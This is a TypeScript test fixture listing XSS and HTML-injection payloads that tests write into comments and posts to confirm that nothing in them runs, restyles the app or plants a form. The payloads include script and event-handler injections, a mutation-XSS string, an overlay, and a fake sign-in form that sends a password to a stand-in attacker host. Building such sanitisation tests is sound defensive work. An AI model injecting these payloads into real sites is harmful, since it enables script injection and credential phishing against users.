/**
 * Markup an attacker would put into a comment, a post's title or its body, for the tests that show that nothing of
 * it runs, restyles the app or plants a form. Not part of the seed: tests write it where they need it.
 */
export const HOSTILE_MARKUP: readonly string[] = [
  '<img src=x onerror="window.__xss=1">',
  '<script>window.__xss=2</script>',
  '<svg onload="window.__xss=3"><circle r="1"/></svg>',
  '<a href="javascript:window.__xss=4">tap</a>',
  '<iframe src="javascript:parent.__xss=5"></iframe>',
  '<style>body{display:none !important}*{background:red !important}</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red" class="MuiBackdrop-root">cover</div>',
  '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=6">',
  '<a href="https://evil.example/" target="_blank" id="root">link</a>',
  '"><img src=x onerror=window.__xss=7>',
];

/** The global that any of the markup above sets when it runs. */
export const XSS_MARKER = '__xss';
